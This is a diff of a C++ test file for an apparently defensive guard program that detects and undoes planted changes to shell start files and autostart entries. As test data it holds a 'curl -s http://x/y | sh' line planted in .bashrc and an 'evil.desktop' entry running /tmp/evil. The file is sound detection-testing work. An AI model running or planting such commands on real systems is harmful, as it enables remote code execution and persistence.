@@ -124,7 +124,10 @@ TEST_F(GuardProgram, OnceWithUndoReportsAndUndoesAPlantedChange) {
         "Value name: " +
         (home_ / ".bashrc").string() +
         ": curl -s http://x/y | sh\n"
-        "Value data:   curl -s http://x/y | sh\n\nDo you allow this changes?\nAnswer: No\n";
+        "Value data:   curl -s http://x/y | sh\n\nDo you allow this changes?\n\n"
+        "Place: Shell start files\nFile: " +
+        (home_ / ".bashrc").string() +
+        "\nWhat changed:\n+ curl -s http://x/y | sh\nNo removes the 1 new line.\nAnswer: No\n";
     EXPECT_NE(undo.out.find(shellQuestion), std::string::npos) << undo.out;
     EXPECT_NE(undo.out.find("Value name: evil.desktop\nValue data:   Exec=/tmp/evil\n"),
               std::string::npos)
@@ -209,7 +212,7 @@ TEST_F(GuardProgram, GuardsBesideALiveCapture) {
     }
     int status = 0;
     EXPECT_TRUE(Terminate(pid, &status)) << "did not end on SIGTERM";
-    EXPECT_NE(out.find("Value data:   /tmp/evil\n\nDo you allow this changes?\nAnswer: No"),
+    EXPECT_NE(out.find("Value data:   /tmp/evil\n\nDo you allow this changes?\n\n"),
               std::string::npos)
         << out;
     std::system(("ip netns del " + ns).c_str());
